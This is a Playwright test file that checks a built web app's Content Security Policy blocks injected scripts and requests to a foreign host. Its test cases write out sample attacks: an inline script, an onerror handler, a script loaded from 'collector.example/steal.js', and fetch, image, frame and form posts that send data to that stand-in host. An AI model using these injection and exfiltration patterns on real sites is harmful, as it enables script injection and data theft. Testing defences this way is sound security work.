import { existsSync, readFileSync, statSync } from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { expect, test, type Page } from '@playwright/test';

// The built page as a host serves it, with the policy the build wrote into it: what an injected
// script or a stray request would do there is refused by the browser itself.

const DIST = path.resolve('dist');
const page0 = path.join(DIST, 'index.html');
// A build without a policy fails here; only no build at all is skipped.
const built = existsSync(page0) && readFileSync(page0, 'utf8').includes('<template id="first-frame">');
test.skip(!built, 'needs `npm run build`');

const TYPES: Record<string, string> = {
  '.html': 'text/html',
  '.js': 'text/javascript',
  '.css': 'text/css',
  '.svg': 'image/svg+xml',
  '.png': 'image/png',
  '.woff2': 'font/woff2',
  '.webmanifest': 'application/manifest+json',
};
const FOREIGN = 'https://collector.example';
let server: http.Server;
let origin = '';

test.beforeAll(async () => {
  server = http.createServer((req, res) => {
    let file = path.join(DIST, decodeURIComponent(new URL(req.url ?? '/', 'http://localhost').pathname));
    if (!file.startsWith(DIST) || !existsSync(file) || statSync(file).isDirectory()) file = page0;
    res.writeHead(200, { 'Content-Type': TYPES[path.extname(file)] ?? 'application/octet-stream' });
    res.end(readFileSync(file));
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});
test.afterAll(() => new Promise<void>((r) => server.close(() => r())));

interface Violation {
  directive: string;
  blocked: string;
}

/** Opens the built home page, noting every refusal of its policy and every request that reaches the foreign host. */
async function openBuiltPage(page: Page) {
  const reached: string[] = [];
  // Were the policy not there, the foreign host would answer every request.
  await page.route(`${FOREIGN}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/plain', headers: { 'Access-Control-Allow-Origin': '*' }, body: 'ok' });
  });
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { violations: typeof seen }).violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }));
  });
  await page.goto(`${origin}/`);
  await expect(page.getByTestId('menu-grid')).toBeVisible();
  const violations = () => page.evaluate(() => (window as unknown as { violations: Violation[] }).violations);
  return { reached, violations };
}

test('the built page starts with its own scripts and the drawn first frame, and nothing is refused', async ({ page }) => {
  const { violations } = await openBuiltPage(page);
  // The app takes over the drawn frame: its own script runs.
  await expect
    .poll(() => page.getByTestId('menu-grid').evaluate((grid) => Object.keys(grid).some((k) => k.startsWith('__reactFiber'))))
    .toBe(true);
  await page.getByRole('navigation', { name: 'Tabs' }).getByRole('button', { name: 'Inbox' }).click();
  await expect(page.getByRole('button', { name: 'Sign In' })).toBeVisible();
  expect(await violations()).toEqual([]);
});

test.describe('an injected script is refused', () => {
  const cases = [
    {
      name: 'a script element',
      directive: 'script-src-elem',
      inject: () => void document.body.append(Object.assign(document.createElement('script'), { textContent: 'window.injected = true' })),
    },
    {
      name: 'an event handler in markup',
      directive: 'script-src-attr',
      inject: () => {
        document.body.insertAdjacentHTML('beforeend', '<img alt="" src="/missing.png" onerror="window.injected = true">');
      },
    },
    {
      name: 'a script from another host',
      directive: 'script-src-elem',
      inject: () =>
        void document.body.append(Object.assign(document.createElement('script'), { src: 'https://collector.example/steal.js' })),
    },
  ];
  for (const { name, directive, inject } of cases) {
    test(name, async ({ page }) => {
      const { violations, reached } = await openBuiltPage(page);
      await page.evaluate(inject);
      await expect.poll(async () => (await violations()).map((v) => v.directive)).toContain(directive);
      expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
      expect(reached).toEqual([]);
    });
  }
});

test.describe('a request to a foreign host is refused', () => {
  const cases = [
    {
      name: 'fetch',
      directive: 'connect-src',
      send: (to: string) => void fetch(`${to}/collect?pin=1`, { method: 'POST', body: 'x' }).catch(() => undefined),
    },
    {
      name: 'a picture',
      directive: 'img-src',
      send: (to: string) => void document.body.append(Object.assign(new Image(), { src: `${to}/pixel.gif` })),
    },
    {
      name: 'a frame',
      directive: 'frame-src',
      send: (to: string) => void document.body.append(Object.assign(document.createElement('iframe'), { src: `${to}/page` })),
    },
    {
      name: 'a form post',
      directive: 'form-action',
      send: (to: string) => {
        const form = Object.assign(document.createElement('form'), { method: 'post', action: `${to}/form`, target: 'nowhere' });
        document.body.append(form);
        form.submit();
      },
    },
  ];
  for (const { name, directive, send } of cases) {
    test(name, async ({ page }) => {
      const { violations, reached } = await openBuiltPage(page);
      await page.evaluate(send, FOREIGN);
      await expect
        .poll(async () => (await violations()).find((v) => v.directive === directive)?.blocked ?? null)
        .toMatch(/^https:\/\/collector\.example/);
      expect(reached).toEqual([]);
    });
  }
});

test("server HTML's own scripts run in the frame page, under that page's policy and not the app's", async ({ page }) => {
  const { violations } = await openBuiltPage(page);
  // What the app's HTML view does: the sandboxed frame page, sent its document at its first load.
  const answer = await page.evaluate(
    () =>
      new Promise<unknown>((resolve) => {
        addEventListener('message', (e) => resolve(e.data));
        const frame = Object.assign(document.createElement('iframe'), { src: '/html-frame.html' });
        frame.setAttribute('sandbox', 'allow-scripts allow-popups');
        frame.addEventListener(
          'load',
          () =>
            frame.contentWindow!.postMessage(
              { bv: 'frame-document', html: '<p>Terms</p><script>parent.postMessage("ran", "*")</script>' },
              '*',
            ),
          { once: true },
        );
        document.body.append(frame);
      }),
  );
  expect(answer).toBe('ran');
  await expect(page.frameLocator('iframe').getByText('Terms')).toBeVisible();
  expect(await violations()).toEqual([]);
});
